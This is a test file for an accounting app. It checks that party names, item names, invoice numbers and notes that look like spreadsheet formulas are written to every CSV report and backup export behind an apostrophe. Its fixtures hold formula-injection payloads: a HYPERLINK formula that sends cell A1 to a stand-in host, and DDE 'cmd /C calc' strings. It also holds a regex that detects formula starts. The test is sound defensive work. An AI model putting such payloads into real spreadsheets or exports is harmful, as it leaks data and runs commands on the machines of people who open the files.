// Every CSV file the app writes is opened in a spreadsheet by someone. Names, numbers and notes
// typed to look like formulas must come out as text there, while the amounts, quantities and
// dates the app writes stay as they are.

import fs from 'node:fs';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import { readCsv } from '../../../common/csv/csv_reader.js';
import { bookCsv } from '../../../common/reports/book_report.js';
import { gstrRegisterCsv } from '../../../common/reports/gst_exports.js';
import { itemProfitCsv } from '../../../common/reports/item_profit_report.js';
import { partyBalanceCsv } from '../../../common/reports/party_balance_report.js';
import { PARTY_TOTALS, partyTotalsCsv } from '../../../common/reports/party_sales_report.js';
import { registerCsv } from '../../../common/reports/register_report.js';
import { stockCsv } from '../../../common/reports/stock_report.js';
import { stockAdjustmentCsv } from '../../../common/reports/stock_adjustment_report.js';
import type { AppDatabase } from '../../data/database/app_database.js';
import { ExpensesCompanion } from '../../data/database/tables/expenses_table.js';
import { PaymentsCompanion } from '../../data/database/tables/payments_table.js';
import { StockAdjustmentsCompanion } from '../../data/database/tables/stock_adjustments_table.js';
import { ReportsRepository } from '../../data/repositories/reports_repository.js';
import { insertItem, insertParty } from '../../data/repositories/testing/documents.js';
import { insertDocument, local } from '../../data/repositories/testing/report_fixture.js';
import { UnitsRepository } from '../../data/repositories/units_repository.js';
import {
  cashBookProvider,
  dayBookProvider,
  dayRange,
} from '../../features/reports/providers/book_providers.js';
import { useTempDir } from '../../testing/temp_dir.js';
import { useTestApi, type TestApi } from '../testing/api_harness.js';
import { openAlpha } from '../testing/shop_fixture.js';

const tempDir = useTempDir();
const startApi = useTestApi();

/**
 * Has quotes and commas besides the leading equals sign, so the apostrophe has to hold together
 * with CSV quoting.
 */
const PARTY = '=HYPERLINK("http://x.example/?"&A1,"Click")';
/**
 * Starts like a negative number without being one, so a writer that spares anything beginning with
 * a minus and a digit would be caught here.
 */
const SUPPLIER = '-2+3 Traders';
const ITEM = "+cmd|' /C calc'!A0";
const NOTE = '@SUM(1+1)*cmd|" /C calc"!A0';
const NUMBER = '=INV-1';

const FROM = local(2026, 3, 1);
/**
 * The range runs to the last second of the month, and `DAY` falls well inside it, so every seeded
 * record is in each report's period.
 */
const TO = local(2026, 3, 31, 23, 59, 59);
const DAY = local(2026, 3, 10, 11);

/** One month of a firm whose typed texts are all formulas. */
function seedHostileFirm(db: AppDatabase): void {
  const customer = insertParty(db, { name: PARTY, type: 'customer' });
  // The payable opening balance is what the backup's parties.csv must show as a bare `-250.00`.
  const supplier = insertParty(db, {
    name: SUPPLIER,
    type: 'supplier',
    openingBalance: -250,
    balanceType: 'payable',
  });
  const item = insertItem(db, { name: ITEM, stockQty: 5, salePrice: 100, purchasePrice: 60 });
  // The amounts agree with each other: 2 × 100 = 200, and 18% of that is 36.
  const line = {
    itemId: item,
    itemName: ITEM,
    qty: 2,
    rate: 100,
    amount: 200,
    gstPercent: 18,
    gstAmount: 36,
  };
  // Paid in full, as 200 + 36 = 236, which fits the `paid` status.
  insertDocument(
    db,
    {
      invoiceNumber: NUMBER,
      type: 'sale',
      partyId: customer,
      invoiceDate: DAY,
      notes: NOTE,
      paidAmount: 236,
      paymentStatus: 'paid',
    },
    [line],
  );
  // Here 2 × 60 = 120 and 18% is 21.60, so the purchase comes to 141.60, the figure the party
  // ledger writes as `-141.60`. The number `P-1` starts with a letter and needs no apostrophe, so
  // the input register case looks for the supplier's name only.
  insertDocument(
    db,
    { invoiceNumber: 'P-1', type: 'purchase', partyId: supplier, invoiceDate: DAY },
    [{ ...line, rate: 60, amount: 120, gstAmount: 21.6 }],
  );
  db.insert(
    db.payments,
    new PaymentsCompanion({
      partyId: supplier,
      amount: 100,
      type: 'out',
      notes: NOTE,
      paymentDate: DAY,
    }),
  );
  db.insert(
    db.expenses,
    new ExpensesCompanion({ expenseDate: DAY, amount: 40, description: NOTE }),
  );
  // The quantities agree with the item's stock: 7 - 2 = 5. The change is the `-2.000` that the
  // stock adjustments file must leave unmarked.
  db.insert(
    db.stockAdjustments,
    new StockAdjustmentsCompanion({
      itemId: item,
      qtyChange: -2,
      qtyBefore: 7,
      qtyAfter: 5,
      reason: 'damaged',
      notes: NOTE,
      adjustedAt: DAY,
    }),
  );
}

/** The text of a file the device wrote. */
const written = (file: string) => fs.readFileSync(file, 'utf8');

/**
 * Asks for the same month as `FROM` to `TO`, as date texts. The answer may come without a path,
 * and throwing then names the file that was not made.
 */
async function accountantFile(api: TestApi, file: 'daybook' | 'itemSales' | 'partyLedger') {
  const answer = await api.client.reports.accountantExport.mutate({
    file,
    start: '2026-03-01',
    end: '2026-03-31',
  });
  if (!('path' in answer) || answer.path === undefined) throw new Error(`No ${file} file`);
  return written(answer.path);
}

/**
 * The export writes a folder of files and this reads one of them; a name that is not in the folder
 * makes the read throw, which fails the case.
 */
async function backupFile(api: TestApi, name: string) {
  const { folder } = await api.client.backup.exportCsv.mutate();
  return written(path.join(folder, name));
}

/** The texts each file is made from: the screens' reads and writers, or the device's own file. */
type Source = (db: AppDatabase, api: TestApi) => string | Promise<string>;
const reports = (db: AppDatabase) => new ReportsRepository(db);

describe('the CSV files of a firm whose names and notes read as formulas', () => {
  // A field the app formatted, which may well begin with a minus.
  const APP_NUMBER = /^-\d+(\.\d+)?$/;
  // Tab and carriage return count as well as the four signs. A field that begins with an
  // apostrophe does not match, which is how a marked text passes.
  const FORMULA_START = /^[=+\-@\t\r]/;

  // Each case holds the title, the source of the text, the typed texts that must come out marked,
  // and the numbers that must come out bare. An empty last list means that no particular number is
  // looked for; the check for unmarked formulas still covers the whole file.
  it.each<[string, Source, readonly string[], readonly string[]]>([
    [
      'the sales register',
      (db) => registerCsv(reports(db).getRegisterRows(['sale'], FROM, TO)),
      [NUMBER],
      [],
    ],
    [
      'the GSTR output register',
      (db) => gstrRegisterCsv(reports(db).getGstrRows(true, FROM, TO)),
      [NUMBER, PARTY],
      [],
    ],
    [
      'the GSTR input register',
      (db) => gstrRegisterCsv(reports(db).getGstrRows(false, FROM, TO)),
      [SUPPLIER],
      [],
    ],
    [
      'the customer sales report',
      (db) =>
        partyTotalsCsv(
          PARTY_TOTALS.customer,
          reports(db)
            .getCustomerSalesReport(FROM, TO)
            .map(({ totalSales, ...line }) => ({ ...line, total: totalSales })),
        ),
      [PARTY],
      [],
    ],
    [
      'the supplier purchase report',
      (db) =>
        partyTotalsCsv(
          PARTY_TOTALS.supplier,
          reports(db)
            .getSupplierPurchaseReport(FROM, TO)
            .map(({ totalPurchases, ...line }) => ({ ...line, total: totalPurchases })),
        ),
      [SUPPLIER],
      [],
    ],
    [
      'the party balances',
      (db) => partyBalanceCsv(reports(db).getPartyBalances()),
      [PARTY, SUPPLIER],
      [],
    ],
    [
      'the item profit report',
      (db) => itemProfitCsv(reports(db).getItemProfitReport(FROM, TO)),
      [ITEM],
      [],
    ],
    [
      'the stock report',
      (db) => stockCsv(reports(db).getStockReport(new UnitsRepository(db).getAll())),
      [ITEM],
      [],
    ],
    [
      'the stock adjustments',
      (db) => stockAdjustmentCsv(reports(db).getStockAdjustments(FROM, TO)),
      [ITEM, NOTE],
      ['-2.000'],
    ],
    ['the cash book', (db) => bookCsv(cashBookProvider(db, dayRange(FROM, TO))), [PARTY], []],
    [
      'the day book',
      (db) => bookCsv(dayBookProvider(db, dayRange(FROM, TO)).entries),
      [PARTY, SUPPLIER, NOTE],
      [],
    ],
    [
      "the accountant's day book",
      (_db, api) => accountantFile(api, 'daybook'),
      [NUMBER, PARTY, SUPPLIER, NOTE],
      [],
    ],
    [
      "the accountant's item sales",
      (_db, api) => accountantFile(api, 'itemSales'),
      [NUMBER, PARTY, ITEM],
      [],
    ],
    [
      "the accountant's party ledger",
      (_db, api) => accountantFile(api, 'partyLedger'),
      [PARTY, SUPPLIER, NOTE],
      ['-141.60'],
    ],
    [
      "the backup's parties.csv",
      (_db, api) => backupFile(api, 'parties.csv'),
      [PARTY, SUPPLIER],
      ['-250.00'],
    ],
    ["the backup's items.csv", (_db, api) => backupFile(api, 'items.csv'), [ITEM], []],
    ["the backup's invoices.csv", (_db, api) => backupFile(api, 'invoices.csv'), [NUMBER], []],
  ])('%s writes the typed texts behind an apostrophe', async (_file, source, typed, asIs) => {
    // Each case gets its own device and firm, so an export made in one case cannot affect another.
    const api = await startApi(tempDir());
    const db = await openAlpha(api);
    // Must come before `source` is called, since the reports and exports read the database at that
    // moment.
    seedHostileFirm(db);

    // Parsing takes the CSV quoting away, so the checks see the values a spreadsheet would put in
    // its cells. The fields of all records go into one list, because the position of a text does
    // not matter here.
    const fields = readCsv(await source(db, api)).flatMap((record) => record.fields);

    // Compares only the start of the field, so a text still counts when the file writes something
    // after it.
    for (const text of typed) expect(fields.some((f) => f.startsWith(`'${text}`))).toBe(true);
    // The whole field must be equal, so both an added apostrophe and a different number of
    // decimals would fail.
    for (const number of asIs) expect(fields).toContain(number);
    // Catches formulas in columns the case does not list. For example, `-250.00` is let through as
    // a number, while an unmarked `-2+3 Traders` would stay in the list and be shown in the
    // failure.
    expect(fields.filter((f) => FORMULA_START.test(f) && !APP_NUMBER.test(f))).toEqual([]);
  });
});
